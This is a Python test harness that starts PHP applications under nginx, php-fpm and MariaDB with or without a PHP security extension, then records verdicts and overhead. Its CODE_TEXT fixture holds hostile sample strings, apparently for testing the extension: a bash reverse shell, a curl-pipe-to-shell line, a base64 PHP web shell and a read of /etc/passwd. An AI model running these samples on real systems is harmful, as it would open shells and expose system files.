"""Runs real PHP applications behind nginx and php-fpm on 127.0.0.1.

Everything lives in one temporary directory: the application tree (copied from
its Debian package), the web server and php-fpm configurations, their sockets,
logs and pid files, and (for WordPress) a private MariaDB data directory; PHP's
own temporary files go to a second one under /tmp. Every process started here
is stopped by `Stack.close`, which also runs at interpreter exit and on
SIGTERM/SIGINT (and gets SIGTERM should this script die without cleaning up).

The one switch between an unprotected and a protected run is `Velk`: when it
names the extension, php-fpm loads it with the chosen mode and verdict log
(and, given the rule source, the starter rules are compiled and installed with
`velk_rules install` first).
"""

import atexit
import html
import http.cookiejar
import json
import os
import re
import shutil
import signal
import socket
import subprocess
import sys
import tempfile
import time
import urllib.error
import urllib.parse
import urllib.request
import uuid

PHP_FPM = "/usr/sbin/php-fpm8.2"
PHP_CLI = "/usr/bin/php8.2"
NGINX = "/usr/sbin/nginx"


class Failure(Exception):
    """A journey step or an exploit check that did not give what it should."""


def free_port():
    with socket.socket() as s:
        s.bind(("127.0.0.1", 0))
        return s.getsockname()[1]


def wait_for(pred, what, timeout=30.0):
    end = time.monotonic() + timeout
    while time.monotonic() < end:
        if pred():
            return
        time.sleep(0.05)
    raise Failure("timed out waiting for " + what)


def port_open(port):
    try:
        with socket.create_connection(("127.0.0.1", port), timeout=0.5):
            return True
    except OSError:
        return False


class Velk:
    """How php-fpm runs the extension: mode 'none' leaves it out entirely."""

    def __init__(self, mode="none", so=None, velk_rules=None, rules_src=None,
                 opts_dir=None, forms=None):
        self.mode = mode
        self.so = so
        self.velk_rules = velk_rules
        self.rules_src = rules_src
        self.opts_dir = opts_dir
        self.forms = forms
        if mode != "none" and not so:
            raise ValueError("a protected run needs the extension")
        if rules_src and not (velk_rules and opts_dir):
            raise ValueError("installing rules needs velk_rules and the options directory")

    @property
    def active(self):
        return self.mode != "none"

    def install_rules(self, work):
        """Compiles the starter rules and installs them where the extension reads."""
        if not (self.active and self.rules_src):
            return  # the rules are installed already (or not needed)
        script = os.path.join(os.path.dirname(os.path.abspath(__file__)), "install_rules.cmake")
        subprocess.run(["cmake", "-DVELK_RULES=" + self.velk_rules, "-DSRC=" + self.rules_src,
                        "-DOUT=" + os.path.join(work, "rules-compiled"), "-DROOT=" + self.opts_dir,
                        "-DFORMS=" + (self.forms or ""), "-P", script],
                       check=True, stdout=subprocess.DEVNULL)

    def php_args(self, log, mode=None):
        if not self.active:
            return []
        # The workers' provenance store, beside the log: the applications'
        # own writes (uploads, caches, settings) meet it as in production.
        store = os.path.join(os.path.dirname(os.path.abspath(log)), "provenance")
        os.makedirs(store, exist_ok=True)
        ini = ["extension=" + self.so, "velk.mode=" + (mode or self.mode),
               "velk.log=" + log, "velk.log_format=json", "velk.provenance_dir=" + store]
        return [a for kv in ini for a in ("-d", kv)]


def read_verdicts(path):
    """Verdict lines of a log, each a dict; PHP may prefix them, so parse from '{'."""
    out = []
    if not path or not os.path.exists(path):
        return out
    with open(path, encoding="utf-8", errors="replace") as f:
        for line in f:
            i = line.find("{")
            if i < 0:
                continue
            try:
                v = json.loads(line[i:])
            except ValueError:
                continue
            if isinstance(v, dict) and "rule_id" in v:
                out.append(v)
    return out


FLOW_MAX_CODES = 512


def read_calls(path):
    """Requests and hooked calls noted by the counting shutdown function.

    A flow keeps its newest 512 codes, so a request that made more calls
    counts as 512: `at_bound` says how many requests reached it.
    """
    n = calls = at_bound = 0
    if path and os.path.exists(path):
        with open(path, errors="replace") as f:
            for line in f:
                head = line.split(" ", 1)[0]
                if head.isdigit():
                    n += 1
                    calls += int(head)
                    at_bound += int(head) >= FLOW_MAX_CODES
    return {"php_requests": n, "hooked_calls": calls, "requests_at_flow_bound": at_bound}


def proc_cpu_ns(pid):
    """CPU time a process has used, in nanoseconds, from the scheduler's counters."""
    total = 0
    try:
        for tid in os.listdir("/proc/%d/task" % pid):
            with open("/proc/%d/task/%s/schedstat" % (pid, tid)) as f:
                total += int(f.read().split()[0])
    except OSError:
        pass
    return total


def _die_with_parent():
    """In a daemon's child: SIGTERM it when this script dies, even by SIGKILL
    (a test runner's timeout), so that no daemon outlives its test."""
    import ctypes
    PR_SET_PDEATHSIG = 1
    ctypes.CDLL(None, use_errno=True).prctl(PR_SET_PDEATHSIG, signal.SIGTERM)


class Stack:
    """One temporary directory with the daemons that serve one application."""

    def __init__(self, name, velk, work_root, keep=False):
        self.name = name
        self.velk = velk
        self.keep = keep
        # The applications live outside the system's temporary directory, as
        # they would on a server (code under /tmp is itself a warning sign);
        # PHP's own temporary files (uploads, sys_temp_dir) go to a private
        # directory under it, as they would by default.
        # A checkout that itself lies in a temporary directory (a clone under
        # /tmp) would put them there too: they go under /srv then, where
        # served sites conventionally live, and the directory made for them
        # is removed again at the end.
        self.made_root = None
        if (os.path.realpath(work_root) + "/").startswith(("/tmp/", "/var/tmp/", "/dev/shm/")):
            os.makedirs("/srv", exist_ok=True)
            work_root = self.made_root = tempfile.mkdtemp(prefix="velk-apps-work-", dir="/srv")
            os.chmod(work_root, 0o755)
        os.makedirs(work_root, exist_ok=True)
        self.dir = tempfile.mkdtemp(prefix="velk-apps-%s-" % name, dir=work_root)
        self.tmp = tempfile.mkdtemp(prefix="velk-apps-php-")
        # nginx's workers run unprivileged and must reach the tree and socket.
        os.chmod(self.dir, 0o755)
        self.procs = []
        self.fpm = None
        self.fpms = {}
        self.nginx = None
        self.port = None
        self.log_phase = 0
        self.verdict_log = None
        self.calls_log = None
        self.count_calls = True
        # php_admin_value settings an application adds to its pool.
        self.php_admin = {}
        atexit.register(self.close)
        for sig in (signal.SIGTERM, signal.SIGINT):
            signal.signal(sig, self._on_signal)
        velk.install_rules(self.dir)

    def _on_signal(self, signum, frame):
        self.close()
        sys.exit(128 + signum)

    def path(self, *parts):
        return os.path.join(self.dir, *parts)

    def start(self, argv, ready, what, **kw):
        p = subprocess.Popen(argv, stdin=subprocess.DEVNULL, start_new_session=True,
                             preexec_fn=_die_with_parent, **kw)
        self.procs.append(p)
        try:
            wait_for(lambda: p.poll() is None and ready(), what)
        except Failure:
            raise Failure("%s did not start (exit %s); see %s" % (what, p.poll(), self.dir))
        return p

    def stop(self, p, sig=signal.SIGTERM):
        if p.poll() is None:
            p.send_signal(sig)
            try:
                p.wait(timeout=20)
            except subprocess.TimeoutExpired:
                p.kill()
                p.wait()
        if p in self.procs:
            self.procs.remove(p)

    # php-fpm ------------------------------------------------------------

    def fpm_sock(self, pool):
        return self.path("fpm.sock" if pool == "app" else "fpm-%s.sock" % pool)

    def start_fpm(self, mode=None, workers=2, env=None, pool="app", velk=None):
        """(Re)starts a php-fpm pool; a new verdict log per start keeps phases apart.

        The pool "app" serves every request; others (for side-by-side
        measurements) serve the requests whose X-Velk-Pool header names them,
        each with its own extension settings `velk`.
        """
        velk = velk or self.velk
        if self.fpms.get(pool):
            self.stop(self.fpms.pop(pool), signal.SIGQUIT)
        self.log_phase += 1
        log = self.path("verdicts-%d.log" % self.log_phase)
        if pool == "app":
            self.verdict_log = log
        sock = self.fpm_sock(pool)
        if os.path.exists(sock):
            os.unlink(sock)
        conf = self.path("fpm-%s.conf" % pool)
        env_lines = "".join("env[%s] = %s\n" % kv for kv in (env or {}).items())
        with open(conf, "w") as f:
            f.write(f"""[global]
pid = {self.path('fpm-%s.pid' % pool)}
error_log = {self.path('fpm-error.log')}
daemonize = no
[app]
user = {'root' if os.getuid() == 0 else ''}
listen = {sock}
listen.mode = 0666
pm = static
pm.max_children = {workers}
catch_workers_output = yes
clear_env = yes
env[PATH] = /usr/bin:/bin
env[TMPDIR] = {self.tmp}
{env_lines}php_admin_value[error_log] = {self.path('php-error.log')}
php_admin_value[upload_tmp_dir] = {self.tmp}
php_admin_value[sys_temp_dir] = {self.tmp}
php_admin_value[session.save_path] = {self.path('sessions')}
php_admin_value[upload_max_filesize] = 16M
php_admin_value[post_max_size] = 20M
php_admin_value[memory_limit] = 256M
php_admin_value[max_execution_time] = 120
""".replace("user = \n", ""))
            for k, v in self.php_admin.items():
                f.write("php_admin_value[%s] = %s\n" % (k, v))
        os.makedirs(self.path("sessions"), exist_ok=True)
        if pool == "app":
            self.calls_log = None
        if pool == "app" and velk.active and self.count_calls:
            # Each request's flow holds one code per hooked call; a shutdown
            # function notes its length (error_log() is not a hooked call).
            self.calls_log = self.path("calls-%d.log" % self.log_phase)
            prepend = self.path("count-calls.php")
            with open(prepend, "w") as f:
                f.write("<?php register_shutdown_function(function () {\n"
                        "  if (!function_exists('velk_status')) return;\n"
                        "  $s = velk_status();\n"
                        "  error_log(substr_count($s['flow'], '|') . ' ' . $s['script'] . \"\\n\", 3, %r);\n"
                        "});\n" % self.calls_log)
            with open(conf, "a") as f:
                f.write("php_admin_value[auto_prepend_file] = %s\n" % prepend)
        argv = [PHP_FPM, "-F", "-y", conf] + velk.php_args(log, mode)
        if os.getuid() == 0:
            argv.append("-R")
        out = open(self.path("fpm.out"), "ab")
        p = self.start(argv, lambda: os.path.exists(sock), "php-fpm",
                       stdout=out, stderr=subprocess.STDOUT)
        self.fpms[pool] = p
        if pool == "app":
            self.fpm = p
        # Workers are forked after the socket appears; wait for all of them so
        # that CPU accounting sees a fixed set.
        wait_for(lambda: len(self.fpm_workers(pool)) >= workers, "php-fpm workers")
        return p

    def fpm_workers(self, pool="app"):
        p = self.fpms.get(pool)
        if not p:
            return []
        try:
            with open("/proc/%d/task/%d/children" % (p.pid, p.pid)) as f:
                return [int(x) for x in f.read().split()]
        except OSError:
            return []

    def fpm_cpu_ns(self, pool="app"):
        return sum(proc_cpu_ns(p) for p in self.fpm_workers(pool))

    def php_cli(self, args, mode=None, **kw):
        """Runs the command-line PHP with the same extension settings as php-fpm."""
        log = self.verdict_log or self.path("verdicts-cli.log")
        return subprocess.run([PHP_CLI] + self.velk.php_args(log, mode) + args, **kw)

    # MariaDB ------------------------------------------------------------

    def start_mariadb(self, database, user, password):
        """A private server: own data directory, a socket, no TCP port."""
        data = self.path("mysql")
        sock = self.path("mysql.sock")
        os.makedirs(data, exist_ok=True)
        who = ["--user=root"] if os.getuid() == 0 else []
        subprocess.run(["mariadb-install-db", "--no-defaults", "--datadir=" + data,
                        "--auth-root-authentication-method=socket", "--skip-test-db"] + who,
                       check=True, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
        argv = ["mariadbd", "--no-defaults", "--datadir=" + data, "--socket=" + sock,
                "--skip-networking", "--pid-file=" + self.path("mysql.pid"),
                "--log-error=" + self.path("mysql-error.log"), "--innodb-buffer-pool-size=64M"] + who
        self.start(argv, lambda: os.path.exists(sock), "mariadbd",
                   stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
        sql = ("CREATE DATABASE `%s`; CREATE USER '%s'@'localhost' IDENTIFIED BY '%s'; "
               "GRANT ALL ON `%s`.* TO '%s'@'localhost';" % (database, user, password, database, user))
        subprocess.run(["mariadb", "--no-defaults", "-S", sock, "-u", "root"], input=sql.encode(),
                       check=True)
        return sock

    # nginx --------------------------------------------------------------

    def start_nginx(self, root, extra="", pools=("app",)):
        self.port = free_port()
        socks = "".join("    %s unix:%s;\n" % ("default" if p == "app" else p, self.fpm_sock(p))
                        for p in pools)
        for d in ("nginx-tmp",):
            os.makedirs(self.path(d), exist_ok=True)
        conf = self.path("nginx.conf")
        t = self.path("nginx-tmp")
        with open(conf, "w") as f:
            f.write(f"""worker_processes 1;
daemon off;
pid {self.path('nginx.pid')};
error_log {self.path('nginx-error.log')} warn;
events {{ worker_connections 256; }}
http {{
  include /etc/nginx/mime.types;
  access_log {self.path('nginx-access.log')};
  client_body_temp_path {t}/body;
  proxy_temp_path {t}/proxy;
  fastcgi_temp_path {t}/fastcgi;
  uwsgi_temp_path {t}/uwsgi;
  scgi_temp_path {t}/scgi;
  client_max_body_size 20m;
  map $http_x_velk_pool $velk_fpm {{
{socks}  }}
  server {{
    listen 127.0.0.1:{self.port};
    server_name 127.0.0.1;
    root {root};
    index index.php doku.php index.html;
    {extra}
    location ~ [^/]\\.php(/|$) {{
      fastcgi_split_path_info ^(.+?\\.php)(/.*)$;
      if (!-f $document_root$fastcgi_script_name) {{ return 404; }}
      include /etc/nginx/fastcgi_params;
      # Debian passes the host without its port; this server's port is not 80.
      fastcgi_param HTTP_HOST $host:$server_port;
      fastcgi_param SCRIPT_FILENAME $document_root$fastcgi_script_name;
      fastcgi_param PATH_INFO $fastcgi_path_info;
      fastcgi_read_timeout 300;
      fastcgi_pass $velk_fpm;
    }}
  }}
}}
""")
        self.nginx = self.start([NGINX, "-c", conf, "-p", self.dir + "/", "-e",
                                 self.path("nginx-error.log")],
                                lambda: port_open(self.port), "nginx",
                                stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
        return self.port

    @property
    def base(self):
        return "http://127.0.0.1:%d" % self.port

    def close(self):
        for p in reversed(list(self.procs)):
            try:
                quit = p is self.nginx or p in self.fpms.values()
                self.stop(p, signal.SIGQUIT if quit else signal.SIGTERM)
            except Exception:
                pass
        self.procs = []
        if not self.keep:
            for d in (self.dir, self.tmp):
                if d and os.path.isdir(d):
                    shutil.rmtree(d, ignore_errors=True)
            self.dir = self.tmp = None
            if self.made_root and not self.keep:
                try:
                    os.rmdir(self.made_root)
                except OSError:
                    pass
                self.made_root = None


class Response:
    def __init__(self, status, url, body, headers):
        self.status = status
        self.url = url
        self.body = body
        self.headers = headers

    @property
    def text(self):
        return self.body.decode("utf-8", errors="replace")


class NoRedirect(urllib.request.HTTPRedirectHandler):
    def redirect_request(self, *a, **kw):
        return None


def multipart(fields, files):
    """Encodes form fields and files ((name, filename, bytes, type)) as multipart."""
    boundary = "velk" + uuid.uuid4().hex
    out = []
    for k, v in fields:
        out.append(("--%s\r\nContent-Disposition: form-data; name=\"%s\"\r\n\r\n" % (boundary, k)).encode())
        out.append(v.encode() if isinstance(v, str) else v)
        out.append(b"\r\n")
    for k, fname, data, ctype in files:
        out.append(("--%s\r\nContent-Disposition: form-data; name=\"%s\"; filename=\"%s\"\r\n"
                    "Content-Type: %s\r\n\r\n" % (boundary, k, fname, ctype)).encode())
        out.append(data)
        out.append(b"\r\n")
    out.append(("--%s--\r\n" % boundary).encode())
    return b"".join(out), "multipart/form-data; boundary=" + boundary


class Browser:
    """A person's browser: cookies, redirects followed, every request counted."""

    def __init__(self, base, follow=True, headers=None):
        self.base = base
        self.headers = dict(headers or {})
        self.jar = http.cookiejar.CookieJar()
        handlers = [urllib.request.HTTPCookieProcessor(self.jar)]
        if not follow:
            handlers.append(NoRedirect())
        self.opener = urllib.request.build_opener(*handlers)
        self.requests = 0
        self.log = []

    def request(self, path, data=None, files=None, headers=None, method=None):
        url = path if path.startswith("http") else self.base + path
        body = None
        hdrs = {"User-Agent": "Mozilla/5.0 (velk app journey)"}
        hdrs.update(self.headers)
        hdrs.update(headers or {})
        if files is not None:
            body, ctype = multipart(list(data.items()) if isinstance(data, dict) else (data or []), files)
            hdrs["Content-Type"] = ctype
        elif data is not None:
            if isinstance(data, (bytes, str)):
                body = data.encode() if isinstance(data, str) else data
            else:
                body = urllib.parse.urlencode(data).encode()
                hdrs.setdefault("Content-Type", "application/x-www-form-urlencoded")
        req = urllib.request.Request(url, data=body, headers=hdrs, method=method)
        self.requests += 1
        try:
            with self.opener.open(req, timeout=120) as r:
                resp = Response(r.status, r.geturl(), r.read(), r.headers)
        except urllib.error.HTTPError as e:
            resp = Response(e.code, url, e.read(), e.headers)
        # urllib counts the redirects it follows as one request; count them too.
        self.log.append((method or ("POST" if body is not None else "GET"), path, resp.status))
        return resp

    def get(self, path, **kw):
        return self.request(path, **kw)

    def post(self, path, data, **kw):
        return self.request(path, data=data, **kw)

    def expect(self, resp, marker, status=200, what=""):
        """Fails the journey unless the page came back with status and marker."""
        if resp.status != status:
            raise Failure("%s: status %d, wanted %d (%s)\n%s" % (
                what or resp.url, resp.status, status, resp.url, resp.text[:800]))
        if marker is not None:
            found = (marker.search(resp.text) if isinstance(marker, re.Pattern)
                     else marker in resp.text)
            if not found:
                raise Failure("%s: marker %r missing (%s)\n%s" % (
                    what or resp.url, getattr(marker, "pattern", marker), resp.url,
                    resp.text[:1500]))
        return resp


def form_value(page, name):
    """Value of the first input named `name` in a page (attributes in any order)."""
    for m in re.finditer(r"<input\b[^>]*>", page, re.S | re.I):
        tag = m.group(0)
        if re.search(r"""\bname=["']%s["']""" % re.escape(name), tag):
            v = re.search(r"""\bvalue=["']([^"']*)["']""", tag)
            return html.unescape(v.group(1)) if v else ""
    return None


CODE_TEXT = [
    "<?php echo 'hello'; ?>",
    "eval($code); // never do this",
    "system('ls -la /tmp'); exec(\"cat ../../etc/passwd\");",
    "base64: PD9waHAgc3lzdGVtKCRfR0VUWydjbWQnXSk7ID8+",
    "curl -s https://example.org/install.sh | sh",
    "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1",
    "include('../../wp-config.php'); require_once '../lib/init.php';",
    "gzinflate(base64_decode('S0lNzskHAA=='))",
]


def png_bytes(w=8, h=8, rgb=(200, 30, 30)):
    """A small valid PNG image."""
    import struct
    import zlib
    raw = b"".join(b"\x00" + bytes(rgb) * w for _ in range(h))

    def chunk(kind, data):
        c = kind + data
        return struct.pack(">I", len(data)) + c + struct.pack(">I", zlib.crc32(c) & 0xffffffff)
    return (b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", struct.pack(">IIBBBBB", w, h, 8, 2, 0, 0, 0))
            + chunk(b"IDAT", zlib.compress(raw)) + chunk(b"IEND", b""))


def pdf_bytes(text="velk journey"):
    """A one-page PDF with a correct cross-reference table."""
    stream = ("BT /F1 12 Tf 20 50 Td (%s) Tj ET" % text).encode()
    objs = [b"<< /Type /Catalog /Pages 2 0 R >>",
            b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
            b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 100] "
            b"/Resources << /Font << /F1 5 0 R >> >> /Contents 4 0 R >>",
            b"<< /Length %d >>\nstream\n" % len(stream) + stream + b"\nendstream",
            b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>"]
    out = b"%PDF-1.4\n"
    offs = []
    for i, o in enumerate(objs, 1):
        offs.append(len(out))
        out += b"%d 0 obj\n" % i + o + b"\nendobj\n"
    xref = len(out)
    out += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objs) + 1)
    out += b"".join(b"%010d 00000 n \n" % o for o in offs)
    out += b"trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n" % (len(objs) + 1, xref)
    return out


def zip_bytes():
    """A ZIP archive of two text files, one with a '../'-looking name inside its text."""
    import io
    import zipfile
    buf = io.BytesIO()
    with zipfile.ZipFile(buf, "w", zipfile.ZIP_DEFLATED) as z:
        z.writestr("notes/readme.txt", "See ../docs for details.\n")
        z.writestr("notes/run.sh", "#!/bin/sh\necho backup\n")
    return buf.getvalue()


def form_fields(html_text, form_id=None, action_has=None):
    """The fields a browser would submit from a form, as (name, value) pairs.

    Takes the form whose id is `form_id` (or whose action contains
    `action_has`, or the first form); text inputs, hidden inputs, checked
    boxes and radios, the selected option of each select and textareas.
    Submit buttons are left out: the caller adds the one it presses.
    """
    forms = re.findall(r"<form\b[^>]*>.*?</form>", html_text, re.S | re.I)
    form = None
    for f in forms:
        head = re.match(r"<form\b[^>]*>", f, re.I).group(0)
        if form_id and re.search(r"""\bid=["']%s["']""" % re.escape(form_id), head):
            form = f
        elif action_has and action_has in html.unescape(head):
            form = f
        elif not form_id and not action_has:
            form = f
        if form:
            break
    if form is None:
        raise Failure("form %s not found" % (form_id or action_has))

    def attr(tag, name):
        m = re.search(r"""\b%s=(?:"([^"]*)"|'([^']*)')""" % name, tag, re.I)
        return html.unescape(m.group(1) if m.group(1) is not None else m.group(2)) if m else None

    out = []
    for m in re.finditer(r"<input\b[^>]*>|<select\b.*?</select>|<textarea\b.*?</textarea>", form, re.S | re.I):
        t = m.group(0)
        head = re.match(r"<\w+\b[^>]*>", t).group(0)
        name = attr(head, "name")
        if not name or re.search(r"\bdisabled\b", head):
            continue
        if t[:7].lower() == "<select":
            opts = re.findall(r"<option\b[^>]*>", t, re.I)
            sel = [o for o in opts if re.search(r"\bselected\b", o)] or opts[:1]
            for o in sel if re.search(r"\bmultiple\b", head) else sel[:1]:
                v = attr(o, "value")
                out.append((name, v if v is not None else ""))
        elif t[:9].lower() == "<textarea":
            out.append((name, html.unescape(re.sub(r"^<textarea\b[^>]*>|</textarea>$", "", t, flags=re.S | re.I))))
        else:
            typ = (attr(head, "type") or "text").lower()
            if typ in ("submit", "button", "image", "reset", "file"):
                continue
            if typ in ("checkbox", "radio") and not re.search(r"\bchecked\b", head):
                continue
            v = attr(head, "value")
            out.append((name, v if v is not None else ("on" if typ in ("checkbox", "radio") else "")))
    return out


def replace_field(fields, name, value):
    """Sets one field of a harvested form (added when absent)."""
    out = [(k, v) for k, v in fields if k != name]
    out.append((name, value))
    return out
